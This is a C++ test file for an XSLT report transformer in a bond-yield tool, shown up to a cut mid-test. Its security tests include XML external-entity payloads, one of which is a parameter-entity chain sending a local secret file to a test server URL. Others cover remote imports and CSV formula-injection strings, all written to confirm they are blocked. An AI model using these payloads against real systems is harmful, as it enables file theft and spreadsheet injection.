#include "batch/stylesheet/XSTLTrasform.h"
#include "batch/run/principale.h"
#include "platform/LocaleText.h"

#include "LocaleScope.h"
#include "QtPrinters.h"
#include "TempProgramFolder.h"
#include "TransformFiles.h"

#include <QRegularExpression>
#include <QTcpServer>
#include <clocale>
#include <cmath>
#include <gtest/gtest.h>
#include <libxml/parser.h>
#include <libxml/xpath.h>
#include <libxml/xpathInternals.h>
#include <string>

using namespace renditor;

namespace {

const QByteArray Input =
    "<?xml "
    "version=\"1.0\"?>\n<bonds><bond><DescrizioneTitolo>A</DescrizioneTitolo></bond></bonds>\n";

QByteArray stylesheet(const QByteArray& body, const QByteArray& extraNamespaces = {}) {
    return "<xsl:stylesheet version=\"1.0\" xmlns:xsl=\"http://www.w3.org/1999/XSL/Transform\" " +
           extraNamespaces + ">\n<xsl:output method=\"text\"/>\n<xsl:template match=\"/\">" + body +
           "</xsl:template>\n</xsl:stylesheet>\n";
}

// A stylesheet with `declarations` among its top-level elements.
QByteArray withTopLevel(const QByteArray& declarations, const QByteArray& body) {
    return stylesheet(body).replace("<xsl:output", declarations + "<xsl:output");
}

class XSTLTrasformTest : public ::testing::Test {
protected:
    std::optional<QString> transform(const QByteArray& xsl, const QByteArray& xml = Input,
                                     const QList<StylesheetParameter>& parameters = {}) {
        folder.write("in.xml", xml);
        folder.write("style.xslt", xsl);
        return transformFiles(folder.path("in.xml"), folder.path("style.xslt"),
                              folder.path("out.txt"), parameters);
    }
    TempProgramFolder folder;
};

TEST_F(XSTLTrasformTest, WritesTheResultAndCrLf) {
    EXPECT_EQ(transform(stylesheet("<xsl:value-of select=\"//DescrizioneTitolo\"/>")),
              std::nullopt);
    EXPECT_EQ(folder.read("out.txt"), "A\r\n");
}

TEST_F(XSTLTrasformTest, ResultIsEncodedAsTheStylesheetDeclares) {
    const QByteArray xml = "<?xml version=\"1.0\" encoding=\"UTF-8\"?><t>\xc3\xa8</t>";
    EXPECT_EQ(
        transform(
            "<xsl:stylesheet version=\"1.0\" xmlns:xsl=\"http://www.w3.org/1999/XSL/Transform\">"
            "<xsl:output method=\"text\" encoding=\"ISO-8859-1\"/>"
            "<xsl:template match=\"/\"><xsl:value-of "
            "select=\"t\"/></xsl:template></xsl:stylesheet>",
            xml),
        std::nullopt);
    EXPECT_EQ(folder.read("out.txt"), "\xe8\r\n");
}

TEST_F(XSTLTrasformTest, StylesheetsCannotWriteFiles) {
    const auto error = transform(
        stylesheet("<exsl:document href=\"" + folder.path("escaped.txt").toUtf8() +
                       "\" method=\"text\">x</exsl:document>",
                   "xmlns:exsl=\"http://exslt.org/common\" extension-element-prefixes=\"exsl\""));
    EXPECT_NE(error, std::nullopt);
    EXPECT_FALSE(folder.exists("escaped.txt"));
    EXPECT_FALSE(folder.exists("out.txt"));
}

// A document the stylesheet reads through document() brings in no local
// file through an entity.
TEST_F(XSTLTrasformTest, EntitiesAreNotExpandedFromFiles) {
    folder.write("secret.txt", "segreto");
    folder.write("letto.xml", "<?xml version=\"1.0\"?>\n<!DOCTYPE t [<!ENTITY s SYSTEM \"" +
                                  folder.path("secret.txt").toUtf8() + "\">]>\n<t>&s;</t>\n");
    transform(stylesheet("[<xsl:value-of select=\"document('letto.xml')/t\"/>]"));
    EXPECT_TRUE(folder.exists("out.txt"));
    EXPECT_FALSE(folder.read("out.txt").contains("segreto"));
}

TEST_F(XSTLTrasformTest, DocumentFunctionCannotReachTheNetwork) {
    QTcpServer server;
    ASSERT_TRUE(server.listen(QHostAddress::LocalHost));
    const QByteArray url = "http://127.0.0.1:" + QByteArray::number(server.serverPort()) + "/x.xml";
    transform(stylesheet("[<xsl:value-of select=\"document('" + url + "')\"/>]"));
    EXPECT_FALSE(server.hasPendingConnections());
    EXPECT_FALSE(server.waitForNewConnection(50));
}

// Whatever a stylesheet imports, includes or declares, nothing reaches the
// server and no local file's contents reach the result. PORT and DIR stand
// for the server's port and the test's folder.
TEST_F(XSTLTrasformTest, NothingLoadedOnTheWayReachesTheNetworkOrExpandsEntities) {
    const QByteArray callT = "<xsl:call-template name=\"t\"/>";
    const QByteArray leak =
        "<!ENTITY % wrap \"<!ENTITY s SYSTEM 'http://127.0.0.1:PORT/leak?d=%secret;'>\"> %wrap;";
    const QByteArray leakingDoctype = "<!DOCTYPE xsl:stylesheet [<!ENTITY % secret SYSTEM "
                                      "\"DIR/secret.txt\"><!ENTITY % dtd SYSTEM "
                                      "\"DIR/leak.dtd\"> %dtd;]>";
    struct Case {
        const char* what;
        QByteArray style;
        QByteArray importedDoctype = {}; // of imported.xsl, whose template "t" shows &s;
        QByteArray dtd = {};             // leak.dtd
    };
    const Case cases[] = {
        {"import over http",
         withTopLevel("<xsl:import href=\"http://127.0.0.1:PORT/a.xsl\"/>", callT)},
        {"include over http",
         withTopLevel("<xsl:include href=\"http://127.0.0.1:PORT/a.xsl\"/>", callT)},
        {"import with an external entity",
         withTopLevel("<xsl:import href=\"imported.xsl\"/>", callT),
         "<!DOCTYPE xsl:stylesheet [<!ENTITY s SYSTEM \"DIR/secret.txt\">]>",
         {}},
        {"import with a DTD over http",
         withTopLevel("<xsl:import href=\"imported.xsl\"/>", callT),
         "<!DOCTYPE xsl:stylesheet SYSTEM \"http://127.0.0.1:PORT/x.dtd\">",
         {}},
        {"include whose parameter entity sends a file to the server",
         withTopLevel("<xsl:include href=\"imported.xsl\"/>", callT), leakingDoctype, leak},
        {"the same in the stylesheet itself", leakingDoctype + stylesheet("[&s;]"), {}, leak},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        QTcpServer server;
        ASSERT_TRUE(server.listen(QHostAddress::LocalHost));
        const auto fill = [&](QByteArray text) {
            return text.replace("PORT", QByteArray::number(server.serverPort()))
                .replace("DIR", folder.path().toUtf8());
        };
        folder.write("secret.txt", "segreto");
        folder.write("leak.dtd", fill(c.dtd));
        folder.write("imported.xsl",
                     fill(c.importedDoctype) +
                         "<xsl:stylesheet version=\"1.0\" "
                         "xmlns:xsl=\"http://www.w3.org/1999/XSL/Transform\">"
                         "<xsl:template name=\"t\">[&s;]</xsl:template></xsl:stylesheet>");
        const auto error = transform(fill(c.style));
        EXPECT_FALSE(server.hasPendingConnections());
        EXPECT_FALSE(server.waitForNewConnection(50));
        EXPECT_FALSE(folder.read("out.txt").contains("segreto"));
        EXPECT_FALSE(error.value_or(QString()).contains(u"segreto"));
        QFile::remove(folder.path("out.txt"));
    }
}

TEST_F(XSTLTrasformTest, AnImportOverTheNetworkIsRefusedWithAReason) {
    const auto error =
        transform(withTopLevel("<xsl:import href=\"http://127.0.0.1:9/a.xsl\"/>", "x"));
    ASSERT_NE(error, std::nullopt);
    EXPECT_TRUE(error->contains(u"sono ammessi solo file locali")) << error->toStdString();
    EXPECT_FALSE(folder.exists("out.txt"));
}

TEST_F(XSTLTrasformTest, LocalImportsIncludesAndDocumentsStillWork) {
    folder.write("sub/lib.xsl", "<xsl:stylesheet version=\"1.0\" "
                                "xmlns:xsl=\"http://www.w3.org/1999/XSL/Transform\">"
                                "<xsl:template name=\"t\">importato</xsl:template>"
                                "</xsl:stylesheet>");
    folder.write("sub/data.xml", "<d>dati</d>");
    EXPECT_EQ(transform(withTopLevel("<xsl:include href=\"sub/lib.xsl\"/>",
                                     "<xsl:call-template name=\"t\"/>-<xsl:value-of "
                                     "select=\"document('sub/data.xml')\"/>")),
              std::nullopt);
    EXPECT_EQ(folder.read("out.txt"), "importato-dati\r\n");
}

// Recursion deep enough for real work runs; recursion without end stops with
// the reason, and nothing is written.
TEST_F(XSTLTrasformTest, RunawayRecursionStopsWithAReason) {
    const QByteArray countdown =
        "<xsl:template name=\"down\"><xsl:param name=\"n\"/>PARAMS"
        "<xsl:if test=\"$n != 0\"><xsl:call-template name=\"down\">"
        "<xsl:with-param name=\"n\" select=\"$n - 1\"/></xsl:call-template></xsl:if>"
        "<xsl:if test=\"$n = 0\">fine</xsl:if></xsl:template>";
    QByteArray manyVariables; // a dozen a level: the variables' limit comes first
    for (char name = 'a'; name < 'm'; ++name)
        manyVariables += "<xsl:variable name=\"" + QByteArray(1, name) + "\" select=\"1\"/>";
    struct Case {
        const char* depth;
        QByteArray params;
        const char16_t* stop; // a word of the reason, or none when it completes
    };
    const Case cases[] = {
        {"1000", "", nullptr},
        {"-1", "", u"livelli"}, // never reaches 0
        {"1400", manyVariables, u"variabili"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.depth);
        QByteArray style = stylesheet("<xsl:call-template name=\"down\"><xsl:with-param name=\"n\" "
                                      "select=\"" +
                                      QByteArray(c.depth) + "\"/></xsl:call-template>");
        style.replace("</xsl:stylesheet>", countdown + "</xsl:stylesheet>");
        style.replace("PARAMS", c.params);
        const auto error = transform(style);
        if (!c.stop) {
            EXPECT_EQ(error, std::nullopt);
            EXPECT_EQ(folder.read("out.txt"), "fine\r\n");
        } else {
            ASSERT_NE(error, std::nullopt);
            EXPECT_TRUE(error->contains(u"ricorsione senza fine") &&
                        error->contains(QStringView(c.stop)))
                << error->toStdString();
            EXPECT_FALSE(folder.exists("out.txt"));
        }
        QFile::remove(folder.path("out.txt"));
    }
}

// Values reach the stylesheet as strings, quotes and XPath-like text included.
TEST_F(XSTLTrasformTest, ParametersArriveAsPlainStrings) {
    const QByteArray style =
        withTopLevel("<xsl:param name=\"p\" select=\"'predefinito'\"/>"
                     "<xsl:param name=\"q\" select=\"'predefinito'\"/>",
                     "<xsl:value-of select=\"$p\"/>|<xsl:value-of select=\"$q\"/>");
    struct Case {
        QList<StylesheetParameter> parameters;
        QByteArray expected;
    };
    const Case cases[] = {
        {{}, "predefinito|predefinito"},
        {{{u"p"_qs, u","_qs}}, ",|predefinito"},
        {{{u"p"_qs, u"a'b\"c"_qs}, {u"q"_qs, u"count(//*)"_qs}}, "a'b\"c|count(//*)"},
        {{{u"p"_qs, u"\u00e8"_qs}}, "\xc3\xa8|predefinito"},
    };
    for (const Case& c : cases) {
        EXPECT_EQ(transform(style, Input, c.parameters), std::nullopt);
        EXPECT_EQ(folder.read("out.txt"), c.expected + "\r\n");
    }
}

// Qt gives the C library the environment's locale; libxml2 writes computed
// numbers through it, and a decimal comma there made them NaN when read back.
TEST_F(XSTLTrasformTest, ComputedNumbersKeepTheirPointUnderACommaLocale) {
    const std::string previous = std::setlocale(LC_NUMERIC, nullptr);
    const char* comma = nullptr;
    for (const char* name : {"it_IT.UTF-8", "it_IT.utf8", "de_DE.UTF-8", "fr_FR.UTF-8"})
        if (std::setlocale(LC_NUMERIC, name) && *std::localeconv()->decimal_point == ',') {
            comma = name;
            break;
        }
    if (!comma) {
        std::setlocale(LC_NUMERIC, previous.c_str());
        GTEST_SKIP() << "nessuna lingua con la virgola decimale installata (pacchetto locales)";
    }
    const auto failure =
        transform(stylesheet("<xsl:value-of select=\"1 div 4\"/>|"
                             "<xsl:value-of select=\"number(concat(1 div 4, ''))\"/>|"
                             "<xsl:value-of select=\"2.5 * 3\"/>"));
    std::setlocale(LC_NUMERIC, previous.c_str());
    EXPECT_EQ(failure, std::nullopt) << comma;
    EXPECT_EQ(folder.read("out.txt"), "0.25|0.25|7.5\r\n") << comma;
}

TEST_F(XSTLTrasformTest, BrokenDocumentsGiveAReasonAndNoFile) {
    EXPECT_NE(transform("<xsl:stylesheet"), std::nullopt);
    EXPECT_NE(transform(stylesheet("<xsl:value-of select=\"1 +\"/>")), std::nullopt);
    EXPECT_FALSE(folder.exists("out.txt"));
    folder.write("in.xml", Input);
    EXPECT_NE(
        transformFiles(folder.path("in.xml"), folder.path("assente.xslt"), folder.path("out.txt")),
        std::nullopt);
}

} // namespace

// The batch hands its stylesheet the locale's decimal separator, and logs why
// a runaway stylesheet was stopped.
TEST(BatchStylesheetTest, SeparatorGoesInAndAStoppedRunSaysWhy) {
    for (const char* locale : {"it_IT", "en_US"}) {
        SCOPED_TRACE(locale);
        LocaleScope scope(locale);
        TempProgramFolder folder;
        folder.write("bonds.txt", "");
        folder.write("xslt/SEP.xslt",
                     withTopLevel("<xsl:param name=\"separatore-decimale\"/>",
                                  "[<xsl:value-of select=\"$separatore-decimale\"/>]"));
        folder.write("xslt/LOOP.xslt",
                     withTopLevel("<xsl:template name=\"r\"><xsl:call-template name=\"r\"/>"
                                  "</xsl:template>",
                                  "<xsl:call-template name=\"r\"/>"));
        EXPECT_EQ(principale::runBatch({u"bonds.txt"_qs, u"SEP"_qs}), 0);
        EXPECT_EQ(folder.read("data/bonds.txt.sep"), "[" + DecimalSeparator().toUtf8() + "]\r\n");

        EXPECT_EQ(principale::runBatch({u"bonds.txt"_qs, u"LOOP"_qs}), 1);
        EXPECT_TRUE(QString::fromUtf8(folder.read("data/bonds.txt.loop.log"))
                        .contains(u"ERRORE: conversione nel formato LOOP non riuscita: "
                                  "trasformazione interrotta: più di 3000 livelli di modelli "
                                  "annidati (ricorsione senza fine?)"_qs));
        EXPECT_FALSE(folder.exists("data/bonds.txt.loop"));
    }
}

// The stylesheets shipped beside the program, on documents made by hand.
namespace shipped {

using Fields = QList<std::pair<const char*, QByteArray>>;

QByteArray bonds(const QList<Fields>& list) {
    QByteArray xml = "<?xml version=\"1.0\" encoding=\"UTF-8\" ?>\r\n<bonds>\r\n";
    for (const Fields& fields : list) {
        xml += "<bond>\r\n";
        for (const auto& [name, value] : fields)
            xml += QByteArray("<") + name + ">" + value + "</" + name + ">\r\n";
        xml += "</bond>\r\n\r\n";
    }
    return xml + "</bonds>";
}

// A good bond's elements in the order the batch writes them, numbers with `sep`.
Fields goodBond(const QByteArray& description, const QByteArray& time, const QByteArray& gross,
                const QByteArray& net, char sep = ',') {
    const auto n = [sep](QByteArray text) { return text.replace(',', sep); };
    return {{"DescrizioneTitolo", description},
            {"CodiceTitolo", "IT0000000001"},
            {"DataEmissione", "01/03/2004"},
            {"PrezzoEmissione", "97"},
            {"TassoCedolare", n("0,04")},
            {"PeriodicitaCedola", "2"},
            {"DataOperazione", "24/07/2006"},
            {"PrezzoOperazione", n("98,5")},
            {"Valorenominale", "10000"},
            {"DataRimborso", "01/03/2009"},
            {"PrezzoRimborso", "100"},
            {"ControvaloreAcquisto", n("9969,938")},
            {"RateoCorrenteLordo", n("0,0157609")},
            {"CurrentYield", n("0,0406091")},
            {"CurrentAdjustedYield", n("0,0463662")},
            {"YieldToMaturityLordo", n(gross)},
            {"YieldToMaturityNetto", n(net)},
            {"TimeToMaturity", n(time)},
            {"Duration", n("2,5035177")},
            {"ModifiedDuration", n("2,392")},
            {"YieldToMaturityNettoBorsa", n("0,0408")},
            {"Convessita", n("7,9987362")}};
}

Fields with(Fields fields, const char* name, const QByteArray& value) {
    for (auto& field : fields)
        if (qstrcmp(field.first, name) == 0) {
            field.second = value;
            return fields;
        }
    fields.append({name, value});
    return fields;
}

Fields without(Fields fields, std::initializer_list<const char*> names) {
    fields.removeIf([&](const auto& field) {
        return std::any_of(names.begin(), names.end(),
                           [&](const char* name) { return qstrcmp(field.first, name) == 0; });
    });
    return fields;
}

class ShippedStylesheetTest : public ::testing::Test {
protected:
    // The result of the shipped stylesheet `name` on `xml`, with a separator when given.
    QByteArray convert(const char* name, const QByteArray& xml, const QString& separator = {}) {
        folder.write("in.xml", xml);
        QList<StylesheetParameter> parameters;
        if (!separator.isEmpty())
            parameters.append({u"separatore-decimale"_qs, separator});
        const auto error =
            transformFiles(folder.path("in.xml"), QStringLiteral(RENDITOR_XSLT_DIR "/") + name,
                           folder.path("out"), parameters);
        EXPECT_EQ(error, std::nullopt);
        return folder.read("out");
    }
    TempProgramFolder folder;
};

QList<QByteArray> csvFields(const QByteArray& line) {
    QList<QByteArray> fields;
    QByteArray field;
    bool quoted = false;
    for (qsizetype i = 0; i < line.size(); ++i) {
        const char c = line[i];
        if (c == '"')
            quoted = !quoted;
        if (c == ';' && !quoted) {
            fields.append(field);
            field.clear();
        } else {
            field += c;
        }
    }
    fields.append(field);
    return fields;
}

TEST_F(ShippedStylesheetTest, CsvQuotesTextsAndDisarmsFormulas) {
    struct Case {
        QByteArray description; // as XML character data
        QByteArray field;       // as the CSV holds it
    };
    const Case cases[] = {
        {"BTP 4,50% feb 2013", "\"BTP 4,50% feb 2013\""},
        {"di \"nome\"", "\"di \"\"nome\"\"\""},
        {QByteArray(5000, '"'), '"' + QByteArray(10000, '"') + '"'},
        {"=1+1", "\"'=1+1\""},
        {"+39 02", "\"'+39 02\""},
        {"-1", "\"'-1\""},
        {"@SUM(A1)", "\"'@SUM(A1)\""},
        {"&#9;x", "\"'\tx\""},
        {"&#13;x", "\"'\rx\""},
        {"=\"a\"", "\"'=\"\"a\"\"\""},
        {"a=b", "\"a=b\""},
        {"", "\"\""},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.description.left(40).toStdString());
        const QByteArray csv =
            convert("CSV.xslt", bonds({with(goodBond(c.description, "2,6", "0,0467", "-0,0012"),
                                            "CodiceTitolo", c.description)}));
        const QList<QByteArray> lines = csv.split('\n');
        // The header, the bond, and nothing after the final CR LF: no empty record.
        ASSERT_EQ(lines.size(), 3);
        EXPECT_TRUE(csv.endsWith("\r\n") && !csv.endsWith("\r\n\r\n"));
        const QList<QByteArray> fields = csvFields(lines[1].chopped(1));
        ASSERT_EQ(fields.size(), 24);
        EXPECT_EQ(fields[0], c.field);
        EXPECT_EQ(fields[1], c.field);
        EXPECT_EQ(fields[15], "0,0467");
        EXPECT_EQ(fields[16], "-0,0012"); // a number keeps its sign untouched
        EXPECT_EQ(fields[17], "0,0408");  // the exchange's beside it
        EXPECT_EQ(fields[21], "7,9987362");
    }
}

// The rate column: the element as written, else 12.5 % with the run's separator.
TEST_F(ShippedStylesheetTest, TaxRateColumnInBothFormats) {
    struct Case {
        const char* what;
        char sep;          // of the document's numbers
        QString parameter; // passed by the batch, or none
        QByteArray rate;   // AliquotaFiscale, or none
        QByteArray shown;
    };
    const Case cases[] = {
        {"Italian, from the batch", ',', u","_qs, {}, "12,5"},
        {"English, from the batch", '.', u"."_qs, {}, "12.5"},
        {"Italian, inferred", ',', {}, {}, "12,5"},
        {"English, inferred", '.', {}, {}, "12.5"},
        {"rate set", ',', u","_qs, "26", "26"},
        {"rate set with decimals", '.', u"."_qs, "27.5", "27.5"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        Fields bond = goodBond("BTP 4,50% feb 2013", "2,6", "0,0467", "0,0401", c.sep);
        if (!c.rate.isEmpty())
            bond.append({"AliquotaFiscale", c.rate});
        const QByteArray xml = bonds({bond});

        const QList<QByteArray> lines = convert("CSV.xslt", xml, c.parameter).split('\n');
        ASSERT_GE(lines.size(), 2);
        EXPECT_TRUE(lines[0].endsWith(";ErroreRicercaDati;AliquotaFiscale\r"));
        EXPECT_EQ(csvFields(lines[1].chopped(1)).value(23), c.shown);

        const QByteArray html = convert("HTML.xslt", xml, c.parameter);
        EXPECT_TRUE(html.contains("<th>Prezzo rimborso</th>\n<th>Aliquota fiscale (%)</th>"));
        EXPECT_TRUE(html.contains("<td class=\"n\">100</td>\n<td class=\"n\">" + c.shown + "</td>"))
            << html.toStdString();
    }
}

// The cells of the table's first bond row, as text.
QStringList firstRow(const QByteArray& html) {
    QStringList cells;
    const qsizetype start = html.indexOf("<tr>", html.indexOf("</th>"));
    const QByteArray row = html.mid(start, html.indexOf("</tr>", start) - start);
    static const QRegularExpression cell(u"<td[^>]*>([^<]*)</td>"_qs);
    for (const auto& match : cell.globalMatch(QString::fromUtf8(row)))
        cells.append(match.captured(1));
    return cells;
}

// A linked bond's index, base, coefficient and real yields are columns of
// both formats only when some bond is linked: the CSV's before the stamp
// duty, which stays the last; a FOI bond's base and an unlinked bond's
// figures are empty cells in their places.
TEST_F(ShippedStylesheetTest, LinkedColumnsOnlyWhenABondIsLinked) {
    const Fields plain = goodBond("BTP 4,50% feb 2013", "2,6", "0,0467", "0,0401");
    const QList<std::pair<const char*, QByteArray>> euroArea = {
        {"Indicizzazione", "HICPxT"},
        {"IndiceBase", "107,78267"},
        {"CoefficienteIndicizzazione", "1,0447"},
        {"YieldToMaturityRealeLordo", "0,0127127"},
        {"YieldToMaturityRealeNetto", "0,0111205"}};
    const QList<std::pair<const char*, QByteArray>> italian = {
        {"Indicizzazione", "FOI"},
        {"CoefficienteIndicizzazione", "1,02157"},
        {"YieldToMaturityRealeLordo", "0,0174421"},
        {"YieldToMaturityRealeNetto", "0,0152624"}};
    const QByteArray unlinked = bonds({plain, plain});
    QList<QByteArray> csv = convert("CSV.xslt", unlinked, u","_qs).split('\n');
    EXPECT_TRUE(csv[0].endsWith(";ErroreRicercaDati;AliquotaFiscale\r")) << csv[0].toStdString();
    EXPECT_EQ(csvFields(csv[1].chopped(1)).size(), 24);
    QByteArray html = convert("HTML.xslt", unlinked, u","_qs);
    EXPECT_FALSE(html.contains("Indicizzazione")) << html.toStdString();
    EXPECT_FALSE(html.contains("reale"));

    const auto withDuty = [](Fields bond, const QList<std::pair<const char*, QByteArray>>& more) {
        bond += more;
        bond.append(std::pair<const char*, QByteArray>("ImpostaBollo", "0,2"));
        return bond;
    };
    const QByteArray mixed =
        bonds({withDuty(plain, euroArea), withDuty(plain, italian), withDuty(plain, {})});
    csv = convert("CSV.xslt", mixed, u","_qs).split('\n');
    EXPECT_TRUE(csv[0].endsWith(";AliquotaFiscale;Indicizzazione;IndiceBase;"
                                "CoefficienteIndicizzazione;YieldToMaturityRealeLordo;"
                                "YieldToMaturityRealeNetto;ImpostaBollo\r"))
        << csv[0].toStdString();
    const QList<QList<QByteArray>> rows = {
        {"12,5", "\"HICPxT\"", "107,78267", "1,0447", "0,0127127", "0,0111205", "0,2"},
        {"12,5", "\"FOI\"", "", "1,02157", "0,0174421", "0,0152624", "0,2"},
        {"12,5", "", "", "", "", "", "0,2"}};
    for (qsizetype i = 0; i < rows.size(); ++i) {
        const QList<QByteArray> fields = csvFields(csv[i + 1].chopped(1));
        ASSERT_EQ(fields.size(), 30) << i;
        EXPECT_EQ(fields.mid(23), rows[i]) << i;
    }

    html = convert("HTML.xslt", mixed, u","_qs);
    EXPECT_TRUE(html.contains("<th>Aliquota fiscale (%)</th>\n<th>Imposta di bollo (% annuo)</th>\n"
                              "<th>Indicizzazione</th>\n<th>Indice base</th>"))
        << html.toStdString();
    EXPECT_TRUE(html.contains("<th>Yield to maturity netto Borsa (%)</th>\n"
                              "<th>Coefficiente di indicizzazione</th>\n"
                              "<th>Yield to maturity reale lordo (%)</th>\n"
                              "<th>Yield to maturity reale netto (%)</th>"));
    QStringList cells;
    static const QRegularExpression cell(u"<td[^>]*>([^<]*)</td>"_qs);
    for (const auto& match : cell.globalMatch(QString::fromUtf8(html)))
        cells.append(match.captured(1));
    // Each row's 30 cells: the data, the linked bond's index and base after
    // the rate and the duty, its coefficient and real yields (in percent)
    // after the exchange's net yield.
    ASSERT_EQ(cells.size(), 3 * 30) << html.toStdString();
    const QStringList expected[] = {
        {u"HICPxT"_qs, u"107,78267"_qs, u"1,04470"_qs, u"1,2713"_qs, u"1,1121"_qs},
        {u"FOI"_qs, u""_qs, u"1,02157"_qs, u"1,7442"_qs, u"1,5262"_qs},
        {u""_qs, u""_qs, u""_qs, u""_qs, u""_qs}};
    for (int i = 0; i < 3; ++i) {
        const QStringList row = cells.mid(30 * i, 30);
        EXPECT_EQ((QStringList{row[13], row[14], row[22], row[23], row[24]}), expected[i])
            << row.join(u'|').toStdString();
    }
}

// One separator for the whole page: whole, zero, negative and tiny values get
// it too, and a comma in a description does not decide it.
TEST_F(ShippedStylesheetTest, PageUsesOneDecimalSeparator) {
    struct Case {
        const char* locale;
        bool passed; // by the batch, as it does; otherwise inferred
    };
    for (const Case c :
         {Case{"it_IT", true}, Case{"it_IT", false}, Case{"en_US", true}, Case{"en_US", false}}) {
        SCOPED_TRACE(std::string(c.locale) + (c.passed ? " passed" : " inferred"));
        LocaleScope locale(c.locale);
        const char sep = DecimalSeparator().at(0).toLatin1();
        Fields bond = goodBond("BTP 4,50% feb 2013", "2,5", "0", "-0,0012", sep);
        bond = with(bond, "ControvaloreAcquisto", "10000");
        bond = with(bond, "RateoCorrenteLordo", "0");
        bond = with(bond, "CurrentYield", QByteArray("1,5E-05").replace(',', sep));
        const QStringList cells = firstRow(
            convert("HTML.xslt", bonds({bond}), c.passed ? DecimalSeparator() : QString()));
        ASSERT_EQ(cells.size(), 24);
        QStringList expected = {u"4,0000"_qs, u"12,5"_qs,   u"10000,00"_qs, u"0,0000"_qs,
                                u"0,0015"_qs, u"4,6366"_qs, u"0,0000"_qs,   u"-0,1200"_qs,
                                u"4,0800"_qs, u"2,5000"_qs, u"2,5035"_qs,   u"2,3920"_qs,
                                u"7,9987"_qs};
        for (QString& text : expected)
            text.replace(u',', QChar::fromLatin1(sep));
        EXPECT_EQ(
            QStringList({cells[4], cells[11], cells[12], cells[13], cells[14], cells[15], cells[16],
                         cells[17], cells[18], cells[19], cells[20], cells[21], cells[22]}),
            expected);
        EXPECT_EQ(cells[0], u"BTP 4,50% feb 2013");
    }
}

// What the page's chart shows, read back from its SVG; nothing when there is
// no chart or it is not well-formed XML.
struct Chart {
    struct Point {
        double x, y;
        QString title;
    };
    QList<Point> gross, net;
    QList<double> xTicks, yTicks;    // the labels' values
    QList<double> xLines, yLines;    // the grid lines' pixels, one a tick
    double left, top, right, bottom; // the plot area
};

std::optional<Chart> readChart(const QByteArray& html, char sep) {
    const qsizetype start = html.indexOf("<svg");
    const qsizetype end = html.indexOf("</svg>");
    if (start < 0 || end < 0)
        return std::nullopt;
    const QByteArray svg = html.mid(start, end + 6 - start);
    std::unique_ptr<xmlDoc, decltype(&xmlFreeDoc)> doc(
        xmlReadMemory(svg.constData(), int(svg.size()), nullptr, nullptr, XML_PARSE_NONET),
        &xmlFreeDoc);
    if (!doc)
        return std::nullopt;
    std::unique_ptr<xmlXPathContext, decltype(&xmlXPathFreeContext)> xpath(
        xmlXPathNewContext(doc.get()), &xmlXPathFreeContext);
    xmlXPathRegisterNs(xpath.get(), BAD_CAST "s", BAD_CAST "http://www.w3.org/2000/svg");
    const auto nodes = [&](const char* expression) {
        QList<xmlNode*> list;
        xmlXPathObject* result = xmlXPathEvalExpression(BAD_CAST expression, xpath.get());
        if (result && result->nodesetval)
            for (int i = 0; i < result->nodesetval->nodeNr; ++i)
                list.append(result->nodesetval->nodeTab[i]);
        xmlXPathFreeObject(result);
        return list;
    };
    const auto text = [](xmlNode* node, const char* attribute = nullptr) {
        xmlChar* raw = attribute ? xmlGetProp(node, BAD_CAST attribute) : xmlNodeGetContent(node);
        const QString value = QString::fromUtf8(reinterpret_cast<const char*>(raw));
        xmlFree(raw);
        return value;
    };
    const auto number = [&](xmlNode* node, const char* attribute) {
        return text(node, attribute).toDouble();
    };
    const auto label = [&](xmlNode* node) {
        return text(node).replace(QChar::fromLatin1(sep), u'.').toDouble();
    };

    Chart chart{};
    for (xmlNode* n : nodes("//s:g[@class='lordo']/s:circle"))
        chart.gross.append({number(n, "cx"), number(n, "cy"), text(n)});
    for (xmlNode* n : nodes("//s:g[@class='netto']/s:rect"))
        chart.net.append({number(n, "x") + 3.5, number(n, "y") + 3.5, text(n)});
    for (xmlNode* n : nodes("//s:g[@class='asse-x']/s:text[@class='tacca']"))
        chart.xTicks.append(label(n));
    for (xmlNode* n : nodes("//s:g[@class='asse-y']/s:text[@class='tacca']"))
        chart.yTicks.append(label(n));
    for (xmlNode* n : nodes("//s:g[@class='asse-x']/s:line"))
        chart.xLines.append(number(n, "x1"));
    for (xmlNode* n : nodes("//s:g[@class='asse-y']/s:line"))
        chart.yLines.append(number(n, "y1"));
    const QList<xmlNode*> area = nodes("//s:rect[@class='area']");
    if (area.size() != 1)
        return std::nullopt;
    chart.left = number(area[0], "x");
    chart.top = number(area[0], "y");
    chart.right = chart.left + number(area[0], "width");
    chart.bottom = chart.top + number(area[0], "height");
    return chart;
}

// Ticks at equal steps of 1, 2 or 5 times a power of ten, in rising order.
::testing::AssertionResult roundTicks(const QList<double>& ticks) {
    if (ticks.size() < 2)
        return ::testing::AssertionFailure() << ticks.size() << " ticks";
    const double step = ticks[1] - ticks[0];
    const double power = std::pow(10.0, std::floor(std::log10(step) + 1e-9));
    const double mantissa = step / power;
    if (std::abs(mantissa - 1) > 1e-6 && std::abs(mantissa - 2) > 1e-6 &&
        std::abs(mantissa - 5) > 1e-6)
        return ::testing::AssertionFailure() << "step " << step;
    for (qsizetype i = 1; i < ticks.size(); ++i)
        if (std::abs(ticks[i] - ticks[i - 1] - step) > step * 1e-6)
            return ::testing::AssertionFailure() << "uneven step at " << ticks[i];
    return ::testing::AssertionSuccess();
}

TEST_F(ShippedStylesheetTest, ChartShowsEveryBondWithAMaturityAhead) {
    struct Bond {
        QByteArray name;
        double time, gross, net; // years; yields as fractions
    };
    const auto element = [](double value, char sep) {
        return QByteArray::number(value, 'g', 15).replace('.', sep);
    };
    const Bond a{"BTP A", 2.6054795, 0.0467004, 0.0401699};
    const Bond b{"BTP B & C", 25.3452055, 0.0336068, 0.0281998};
    const Bond negative{"Negativo", 7.5, -0.0031, -0.0045};
    const Bond flat{"Piatto", 1, 0, 0};
    const Fields matured = goodBond("Scaduto", "0", "0", "0");
    const Fields past = goodBond("Passato", "-1,2", "0,03", "0,02");
    const Fields failed = without(goodBond("Senza risultati", "1", "0", "0"),
                                  {"ControvaloreAcquisto", "RateoCorrenteLordo", "CurrentYield",
                                   "CurrentAdjustedYield", "YieldToMaturityLordo",
                                   "YieldToMaturityNetto", "TimeToMaturity", "Duration",
                                   "ModifiedDuration", "YieldToMaturityNettoBorsa", "Convessita"});
    struct Case {
        const char* what;
        char sep;
        QList<Bond> shown;
        QList<Fields> left; // bonds the chart leaves out
    };
    const Case cases[] = {
